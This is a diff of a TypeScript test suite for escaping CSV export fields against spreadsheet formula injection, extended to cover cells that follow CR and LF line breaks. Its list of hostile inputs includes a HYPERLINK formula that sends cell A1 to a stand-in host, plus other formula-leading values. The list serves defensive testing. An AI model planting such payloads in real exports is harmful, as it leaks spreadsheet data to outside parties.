@@ -51,6 +51,8 @@ describe('export field', () => {
     ['Sala 1, 2', '"Sala 1, 2"'],
     ['a,=1+2', `"a,'=1+2"`],
     ['=x,-1,b', `"'=x,'-1,b"`],
+    ['x\r\n=1+1', `"x\r\n'=1+1"`],
+    ['x\n@a\r+b', `"x\n'@a\r'+b"`],
     ['Porta-1 = ok', 'Porta-1 = ok'],
     ["it's", "it's"],
   ])('%j is written as %j', (value, written) => {
@@ -58,8 +60,12 @@ describe('export field', () => {
   });
 });
 
-/** Cells of one line as a spreadsheet reads them: split on any of `separators`, quotes only at a cell's start. */
+/**
+ * Cells of one line as a spreadsheet reads them: split on any of `separators`, and on CR and LF, which end a
+ * record (so the next cell starts after them), except inside quotes, which count only at a cell's start.
+ */
 function readCells(line: string, separators: string): string[] {
+  const breaks = separators + '\r\n';
   const cells: string[] = [];
   let at = 0;
   while (at <= line.length) {
@@ -72,7 +78,7 @@ function readCells(line: string, separators: string): string[] {
       }
       at++;
     }
-    while (at < line.length && !separators.includes(line[at]!)) cell += line[at++];
+    while (at < line.length && !breaks.includes(line[at]!)) cell += line[at++];
     cells.push(cell);
     at++;
   }
@@ -80,7 +86,17 @@ function readCells(line: string, separators: string): string[] {
 }
 
 describe('export line read by spreadsheets', () => {
-  const hostile = ['x,=HYPERLINK("http://e.example/?"&A1,"ok")', 'a,+1', 'a;@SUM(A1)', 'b, -2', '=1,2'];
+  const hostile = [
+    'x,=HYPERLINK("http://e.example/?"&A1,"ok")',
+    'a,+1',
+    'a;@SUM(A1)',
+    'b, -2',
+    '=1,2',
+    'Porta\r\n=1+1',
+    'Porta\n+1',
+    'Porta\r-1',
+    'a,b\r\n@SUM(A1)',
+  ];
 
   it.each([
     ['";"', ';'],
